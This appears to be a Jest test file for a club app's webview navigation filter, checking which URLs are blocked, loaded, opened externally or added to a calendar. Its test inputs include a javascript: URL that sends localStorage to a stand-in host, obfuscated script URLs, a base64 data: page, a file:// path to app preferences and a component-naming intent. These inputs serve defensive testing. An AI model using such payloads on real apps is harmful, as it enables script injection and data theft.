import { intentFallback, outsideAddress, watchNavigation, type WatchAction, type WatchContext } from './navigationWatch';

const SITE = 'https://larkmoor.clubsites.example';
const BUYER = 'https://bookings.example/account/signed-in';
const android: WatchContext = { system: 'android', blockedHosts: ['pay.example', 'buttons.social.example', 'static.social'], signedInBuyerPage: BUYER };
const ios: WatchContext = { ...android, system: 'ios' };

const fallback = encodeURIComponent('https://maps.example/larkmoor');
const intentWithFallback = `intent://maps/larkmoor#Intent;scheme=geo;package=com.maps.app;S.browser_fallback_url=${fallback};end`;
const intentNamingComponent = 'intent://pay#Intent;component=com.other.app/.PayActivity;end';

describe('what a navigation inside the page does', () => {
  test.each<[string, string | undefined, WatchContext, WatchAction]>([
    ['no address', undefined, android, { kind: 'nothing' }],
    ['an empty address', '', android, { kind: 'nothing' }],
    ['a blank page', 'about:blank', android, { kind: 'stop' }],
    ['a blocked outside host', 'https://js.pay.example/v3/', android, { kind: 'stop' }],
    ['a script', 'javascript:fetch("//x.example?"+localStorage.root)', android, { kind: 'stop' }],
    ['a script in capitals behind spaces and a tab', ' \u0001JavaS\tcript:alert(1)', android, { kind: 'stop' }],
    ['a script that names a calendar export', 'javascript:alert(1)//format=ics', android, { kind: 'stop' }],
    ['an inline page', 'data:text/html;base64,PHNjcmlwdD4=', android, { kind: 'stop' }],
    ['a file of the phone', 'FILE:///data/data/app/shared_prefs/x.xml', ios, { kind: 'stop' }],
    ['a club page that only names a script in its query', `${SITE}/default.aspx?next=javascript:x`, android, { kind: 'load' }],
    ['a calendar export', `${SITE}/default.aspx?p=v35EvtView&ID=801&format=ics`, android, { kind: 'addToCalendar', url: `${SITE}/default.aspx?p=v35EvtView&ID=801&format=ics` }],
    ['a calendar export marked external still opens the sheet', `${SITE}/x?format=ics&QVExternal=true`, android, { kind: 'addToCalendar', url: `${SITE}/x?format=ics&QVExternal=true` }],
    ['the club site\'s link back to the app', `${SITE}/default.aspx?p=app_home`, android, { kind: 'home' }],
    ['a calendar file by its path', `${SITE}/files/calendar/club-events.ICS?v=2`, android, { kind: 'openOutside', url: `${SITE}/files/calendar/club-events.ICS?v=2` }],
    ['a webcal address', 'webcal://larkmoor.clubsites.example/feed', android, { kind: 'openOutside', url: 'webcal://larkmoor.clubsites.example/feed' }],
    ['a page named topics is an ordinary page', `${SITE}/default.aspx?p=topics`, android, { kind: 'load' }],
    ['"ics" only in the query is an ordinary page', `${SITE}/default.aspx?file=club.ics`, android, { kind: 'load' }],
    ['an external link loses its marker', 'https://weather.example/?a=1&QVExternal=true&b=2', android, { kind: 'openOutside', url: 'https://weather.example/?a=1&b=2' }],
    ['the booking provider\'s signed-in page', `${BUYER}?session=9`, android, { kind: 'back' }],
    ['no provider page is set', `${BUYER}?session=9`, { ...android, signedInBuyerPage: '' }, { kind: 'load' }],
    ['an intent on Android opens only its browser fallback', intentWithFallback, android, { kind: 'intent', fallback: 'https://maps.example/larkmoor' }],
    ['an intent naming a component is never opened', intentNamingComponent, android, { kind: 'intent', fallback: null }],
    ['an intent on iOS loads like any address', intentWithFallback, ios, { kind: 'load' }],
    ['an ordinary club page', `${SITE}/default.aspx?p=Golf`, android, { kind: 'load' }],
    ['a telephone link offers the call', 'tel:+1%20555%200123', android, { kind: 'communicate', channel: 'phone', address: '+1 555 0123' }],
    ['an e-mail link offers to write', 'MAILTO:desk@larkmoor.example', android, { kind: 'communicate', channel: 'email', address: 'desk@larkmoor.example' }],
    ['a telephone link ending in ".ics" is still only a telephone link', 'tel:123.ics', android, { kind: 'communicate', channel: 'phone', address: '123.ics' }],
  ])('%s', (_name, url, ctx, expected) => {
    expect(watchNavigation(url, ctx)).toEqual(expected);
  });
});

describe('addresses handed to the phone', () => {
  test.each<[string, string, string | null]>([
    ['an ordinary address as it is', 'https://weather.example/', 'https://weather.example/'],
    ['an intent through its https fallback', intentWithFallback, 'https://maps.example/larkmoor'],
    ['an intent whose fallback is not a web page', `intent://x#Intent;S.browser_fallback_url=${encodeURIComponent('market://details?id=x')};end`, null],
    ['an intent with a broken fallback', 'intent://x#Intent;S.browser_fallback_url=%E0%A4%A;end', null],
    ['an intent without fallback', intentNamingComponent, null],
    ['a calendar feed', 'webcal://larkmoor.clubsites.example/feed.ics', 'webcal://larkmoor.clubsites.example/feed.ics'],
    ['never a text message', 'sms:+15555550123?body=x.ics', null],
    ['never a telephone number', 'tel:+15555550123&QVExternal=true', null],
    ['never a store page', 'market://details?id=com.other.app&QVExternal=true', null],
    ['never another app\'s deep link', 'otherapp://pay/now.ics', null],
    ['never a script', 'javascript:alert(1)//.ics', null],
  ])('%s', (_name, url, expected) => {
    expect(outsideAddress(url)).toBe(expected);
  });

  it('a fallback must be a whole address of a host', () => {
    expect(intentFallback(`intent://x#Intent;S.browser_fallback_url=${encodeURIComponent('https:///nohost')};end`)).toBeNull();
  });
});
